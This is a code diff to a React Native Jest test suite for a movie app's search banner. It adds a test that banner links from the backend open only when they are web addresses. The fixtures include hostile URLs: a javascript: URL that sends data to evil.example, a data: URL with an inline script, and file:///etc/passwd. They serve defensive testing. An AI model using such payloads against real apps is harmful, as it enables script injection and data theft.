@@ -151,7 +151,7 @@ describe('against the reference backend', () => {
     expect(screen.getByTestId('search-banner-image').props.source[0].uri).toBe(banner.poster);
 
     fireEvent.press(screen.getByRole('link', { name: 'Banner' }));
-    expect(Linking.openURL).toHaveBeenCalledWith(banner.summary);
+    await waitFor(() => expect(Linking.openURL).toHaveBeenCalledWith(banner.summary));
 
     type('lamu');
     // A result shows our default banner, bundled with the app, not a stand-in.
@@ -159,6 +159,35 @@ describe('against the reference backend', () => {
     expect(screen.getByTestId('search-banner-image').props.source[0].uri).toBe(DEFAULT_BANNER_URL);
     fireEvent.press(screen.getByRole('image', { name: 'Banner' }));
     expect(Linking.openURL).toHaveBeenCalledTimes(1);
+  });
+});
+
+describe('a banner link from the backend', () => {
+  beforeEach(async () => {
+    await freshStores(SESSION);
+  });
+
+  it.each([
+    ['a script', 'javascript:fetch("//evil.example/?t="+localStorage.length)', false],
+    ['a data page', 'data:text/html,<script>alert(1)</script>', false],
+    ['a file', 'file:///etc/passwd', false],
+    ['a web page', 'https://velora.example/offer', true],
+  ])('opens %s only if it is a web address', async (_what, summary, opens) => {
+    const body = catalogue(['Only Film']);
+    body.data.banner = { ...body.data.banner, summary, poster: 'https://velora.example/b.png' };
+    servers.stub = await startStub({ 'list-movies': { body } });
+    openSearch();
+    await waitFor(() => expect(gridTitles()).toEqual(['Only Film']));
+    (Linking.canOpenURL as jest.Mock).mockClear();
+    fireEvent.press(screen.getByRole('link', { name: 'Banner' }));
+    if (opens) {
+      await waitFor(() => expect(Linking.openURL).toHaveBeenCalledWith(summary));
+    } else {
+      // The guard answers before asking the system; nothing is opened.
+      await act(async () => {});
+      expect(Linking.canOpenURL).not.toHaveBeenCalled();
+      expect(Linking.openURL).not.toHaveBeenCalled();
+    }
   });
 });
 
